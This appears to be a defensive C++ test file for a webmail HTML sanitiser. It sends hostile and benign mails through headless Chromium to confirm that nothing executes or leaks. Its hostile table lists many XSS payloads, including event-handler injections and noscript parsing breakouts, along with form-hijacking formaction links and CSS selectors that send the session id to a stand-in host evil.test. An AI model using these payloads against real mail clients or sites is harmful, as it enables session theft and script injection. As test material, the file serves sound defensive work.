@@ -1,0 +1,210 @@
+// Received HTML mail judged by a real browser: hostile and benign mails go
+// through the display sanitiser and through the display form of a message
+// in Dovecot, into a page shaped like the front end's, and headless
+// Chromium loads it, clicks every link, button and input, submits every
+// form and re-parses the mail's markup (tests/voruviriv/htmlbrowser.py says
+// what fails a view).  Every other host is a logging attacker on loopback.
+#include <gtest/gtest.h>
+
+#include <unistd.h>
+
+#include <cstdlib>
+#include <iostream>
+#include <map>
+#include <sstream>
+#include <string>
+#include <vector>
+
+#include "tests/smtp/pyoracle.h"
+#include "tests/voruviriv/mailenv.h"
+#include "tests/voruviriv/xssvectors.h"
+#include "voruviriv/CMSioObjMail.h"
+#include "voruviriv/CMSioObjMail_html.h"
+
+namespace {
+
+using kvtest::Dovecot;
+using mailtest::kUser;
+
+const char* const kSession = "Q7kZ2mP9sLx4";
+const char* const kScript = "/cgi-bin/app/vover.exe";
+
+// The hostile mails besides the classic table: each way found to run
+// script, reach back into the front end, send its form away, read the
+// session id or swallow the page.  Every message carries an image part
+// with the Content-ID "logo1@example.com".  A URL under "/blocked/" on
+// another host must never be fetched.
+const std::vector<std::string> kHostile = {
+    // an image reference standing as an attribute name
+    "<img src=1 cid:logo1@example.com =\" onerror=alert(1) \">",
+    "<input autofocus cid:logo1@example.com =\" onfocus=alert(2) \">",
+    "<details open cid:logo1@example.com =\" ontoggle=alert(3) \">",
+    "<img src=1 xcid:logo1@example.com =\" onerror=alert(4) \">",
+    "<img src=\"cid:logo1@example.com\" title=\"cid:logo1@example.com\" cid:logo1@example.com=\" onerror=alert(5) \">",
+    // markup inside noscript, which a reader with scripting off parses
+    "<noscript><textarea><img title=\"</textarea><img src=x onerror=alert(6)>\"></textarea></noscript>",
+    "<noscript><style><img title=\"</style><img src=x onerror=alert(7)>\"></style></noscript>",
+    "<noscript><xmp><img title=\"</xmp><img src=x onerror=alert(8)>\"></xmp></noscript>",
+    "<noscript><noembed><img title=\"</noembed><img src=x onerror=alert(9)>\"></noembed></noscript>",
+    "<noscript><title><img title=\"</title><img src=x onerror=alert(10)>\"></title></noscript>",
+    "<noscript><style>@import url(http://evil.test/blocked/ns.css);</style></noscript>",
+    "<noembed><img title=\"</noembed><img src=x onerror=alert(11)>\"></noembed>",
+    "<noframes><img title=\"</noframes><img src=x onerror=alert(12)>\"></noframes>",
+    // links that reach back or navigate the front end's window
+    "<a href=\"http://evil.test/open\">open</a>",
+    "<a\thref=\"http://evil.test/tab\">tab</a>",
+    "<A\nHREF=\"http://evil.test/newline\">newline</A>",
+    "<a/href=\"http://evil.test/slash\">slash</a>",
+    "<img src=\"cid:logo1@example.com\" width=50 height=50 usemap=#m><map name=m>"
+    "<area shape=rect coords=0,0,50,50 href=\"http://evil.test/area\"></map>",
+    "<a href=\"http://evil.test/top\" target=_top>top</a>",
+    "<a href=\"http://evil.test/self\" target=\"_self\">self</a>",
+    // the front end's form sent away
+    "<button formaction=\"http://evil.test/steal\" formmethod=get>go</button>",
+    "<input type=submit formaction=\"http://evil.test/steal2\" formmethod=get value=go>",
+    "<input type=image src=\"cid:logo1@example.com\" width=20 height=20 formaction=\"http://evil.test/steal3\">",
+    "<button formtarget=_blank formaction=\"http://evil.test/steal4\" formmethod=get>go</button>",
+    "</div></form><button form=mainform formaction=\"http://evil.test/steal5\" formmethod=get>go</button>",
+    // the session id read by style sheets (its first characters "Q7")
+    "<style>img[src*=\"rssid=Q7\"]{background:url(http://evil.test/blocked/img-Q7)}</style>"
+    "<img src=\"cid:logo1@example.com\" width=20 height=20>",
+    "<style>img[src*=rssid\\3dQ]{background:url(http://evil.test/blocked/esc-Q)}</style>"
+    "<img src=\"cid:logo1@example.com\" width=20 height=20>",
+    "<style>input[value^=\"Q7\"]~*{background:url(http://evil.test/blocked/input-Q7)}</style><p>x</p>",
+    "<style>a[href*=\"rssid=Q\"]{background:url(http://evil.test/blocked/a-Q)}</style>",
+    "<style>body:has(input[value^=Q]){background:url(http://evil.test/blocked/has-Q)}</style>",
+    // what a mail leaves open swallows the page after it
+    "<p>hi<textarea>",
+    "<p>hi<title>",
+    "<p>hi<xmp>",
+    "<p>hi<style>",
+    "<p>hi<noscript>",
+    "<p>hi<plaintext>",
+    "<p>hi<noembed>",
+    "<a href=\"http://evil.test/footer\">everything after this",
+};
+
+// Benign mails: their text, link targets and image alt texts must come
+// through as the unsanitised mail shows them.
+const std::vector<std::string> kBenign = {
+    "<p><img src=\"cid:logo1@example.com\" alt=\"Java, Sumatra cruise, tropical trip to Bali: book now\"></p>",
+    "<p>Meeting: <a href=\"https://example.com/java/script?room=2&amp;t=10:00\">join at 10:00</a></p>",
+    "<p>See <a href=\"http://example.com/news?id=1&amp;lang=ja\">the news</a> and "
+    "<a href=\"mailto:someone@example.com\">write</a>.</p>",
+    "<p>Logo: <img src=\"cid:logo1@example.com\" alt=\"logo\" width=\"16\"></p>",
+    "<html><head><title>News</title><style>p{color:blue}td{padding:4px}</style></head><body>"
+    "<table border=\"1\" style=\"border-collapse:collapse\"><tr><td style=\"color:#c00\">Price</td>"
+    "<td>&yen;1,000</td></tr></table><p style=\"font-family:'Noto Sans JP',sans-serif\">"
+    "\xE3\x81\x93\xE3\x82\x93\xE3\x81\xAB\xE3\x81\xA1\xE3\x81\xAF</p></body></html>",
+    "<div style=\"background-image:url('https://example.com/bg.png')\">Subscribe <a target=\"_blank\" "
+    "href=\"https://example.com/\">here</a></div>",
+};
+
+std::string HtmlMessage(const std::string& html) {
+    return "From: a@example.com\nTo: user1@example.test\nSubject: html\nMIME-Version: 1.0\n"
+           "Content-Type: multipart/related; boundary=\"r\"\n\n"
+           "--r\nContent-Type: text/html; charset=utf-8\n\n" + html + "\n"
+           "--r\nContent-Type: image/png; name=\"logo.png\"\nContent-ID: <logo1@example.com>\n"
+           "Content-Transfer-Encoding: base64\n\n" + kvtest::base64_lines("PNG-bytes") + "--r--\n";
+}
+
+bool BrowserThere() {
+    return access("/usr/bin/chromium", X_OK) == 0 && access("/usr/bin/chromedriver", X_OK) == 0 &&
+           std::system("/usr/bin/python3 -c 'import selenium' 2>/dev/null") == 0;
+}
+
+class HtmlBrowser : public mailtest::MailEnv {
+protected:
+    Dovecot server;
+    void SetUp() override {
+        ASSERT_TRUE(server.Start({kUser}, Dovecot::Layout::NoPrefix, "auth_failure_delay = 0\n")) << server.why();
+        Prepare(&server);
+        // the listing mode that keeps the parts with a Content-ID in the list
+        SysSetting("COL000000011", "1");
+    }
+    std::string Display(const std::string& uid) {
+        CMSioObjMail mail;
+        CMSString msg;
+        EXPECT_EQ(0, mail.PrepareImap(conn, 0));
+        EXPECT_EQ(0, mail.OpenImap("INBOX", kUser.name.c_str(), kUser.password.c_str(), &msg));
+        EXPECT_GE(mail.OpenBodyEx(conn, "INBOX", uid.c_str(), 1, 0, &msg, 0, 1), 0) << msg.CStr();
+        EXPECT_EQ(0, mail.OpenAttachList(conn, "INBOX", uid.c_str(), &msg, 0)) << msg.CStr();
+        char* out = nullptr;
+        EXPECT_EQ(0, mail.BuildDisplayHtml(uid.c_str(), "INBOX", "", kScript, kSession, &out));
+        return out ? out : "";
+    }
+};
+
+std::string Sanitize(const std::string& html) {
+    char* out = nullptr;
+    EXPECT_EQ(html_sanitize(html.c_str(), &out), 0);
+    std::string r = out ? out : "";
+    std::free(out);
+    return r;
+}
+
+// One test over the whole table: every view in one browser session.
+// KV_BROWSER_CONTROL=1 also loads the hostile mails unsanitised and counts
+// what they do there (the harness's own check, not run in CI).
+TEST_F(HtmlBrowser, HostileMailRunsNothingBenignMailKeepsItsText) {
+    if (!BrowserThere()) KV_SKIP("no /usr/bin/chromium, chromedriver or selenium for /usr/bin/python3");
+    struct Row {
+        const char* kind;
+        std::string html, sanitized, shown;
+    };
+    std::vector<Row> rows;
+    for (const auto& v : htmltest::kXssVectors) rows.push_back({"hostile", v, "", ""});
+    for (const auto& v : kHostile) rows.push_back({"hostile", v, "", ""});
+    for (const auto& v : kBenign) rows.push_back({"benign", v, "", ""});
+    std::vector<Dovecot::NewMessage> messages;
+    for (const auto& r : rows) messages.push_back({HtmlMessage(r.html), "", ""});
+    const std::vector<long> uids = server.AppendMany(kUser, "INBOX", messages);
+    ASSERT_EQ(uids.size(), rows.size());
+
+    std::string cases = std::string(kSession) + "\t" + kScript + "\n";
+    for (size_t i = 0; i < rows.size(); ++i) {
+        Row& r = rows[i];
+        r.sanitized = Sanitize(r.html);
+        r.shown = Display(std::to_string(uids[i]));
+        const std::string source = pyoracle::to_hex(r.html);
+        cases += std::to_string(i) + "\tsanitize\t" + r.kind + "\t" + pyoracle::to_hex(r.sanitized) + "\t" + source + "\n";
+        // the display form is judged apart only where it differs
+        if (r.shown != r.sanitized)
+            cases += std::to_string(i) + "\tdisplay\t" + r.kind + "\t" + pyoracle::to_hex(r.shown) + "\t" + source + "\n";
+    }
+    kvtest::write_file(dir.file("cases.txt"), cases);
+    const char* control = std::getenv("KV_BROWSER_CONTROL");
+    const std::string cmd = "/usr/bin/python3 " KV_SOURCE_DIR "/tests/voruviriv/htmlbrowser.py " +
+                            dir.file("cases.txt") + " " + dir.file("found.txt") +
+                            (control && *control == '1' ? " --control" : "") + " 2>&1";
+    ASSERT_EQ(0, std::system(cmd.c_str())) << "the browser harness failed";
+
+    std::map<size_t, std::map<std::string, std::vector<std::string>>> found;
+    std::istringstream in(kvtest::read_file(dir.file("found.txt")));
+    for (std::string line; std::getline(in, line);) {
+        const size_t t1 = line.find('\t'), t2 = line.find('\t', t1 + 1);
+        ASSERT_NE(t2, std::string::npos) << line;
+        found[std::stoul(line.substr(0, t1))][line.substr(t1 + 1, t2 - t1 - 1)].push_back(line.substr(t2 + 1));
+    }
+    size_t failing = 0, live = 0, hostile = 0;
+    for (size_t i = 0; i < rows.size(); ++i) {
+        const Row& r = rows[i];
+        hostile += std::string(r.kind) == "hostile";
+        auto& f = found[i];
+        live += f.count("raw") && std::string(r.kind) == "hostile";
+        std::string what;
+        for (const auto& [variant, texts] : f)
+            if (variant != "raw")
+                for (const auto& t : texts) what += "\n  " + variant + ": " + t;
+        if (what.empty()) continue;
+        ++failing;
+        ADD_FAILURE() << r.kind << " mail " << i << ": " << r.html << "\n  sanitised: " << r.sanitized
+                      << "\n  displayed: " << r.shown << what;
+    }
+    std::cout << "browser table: " << hostile << " hostile and " << rows.size() - hostile << " benign mails, "
+              << failing << " failing";
+    if (control && *control == '1') std::cout << "; unsanitised, " << live << " hostile mails act";
+    std::cout << std::endl;
+}
+
+} // namespace
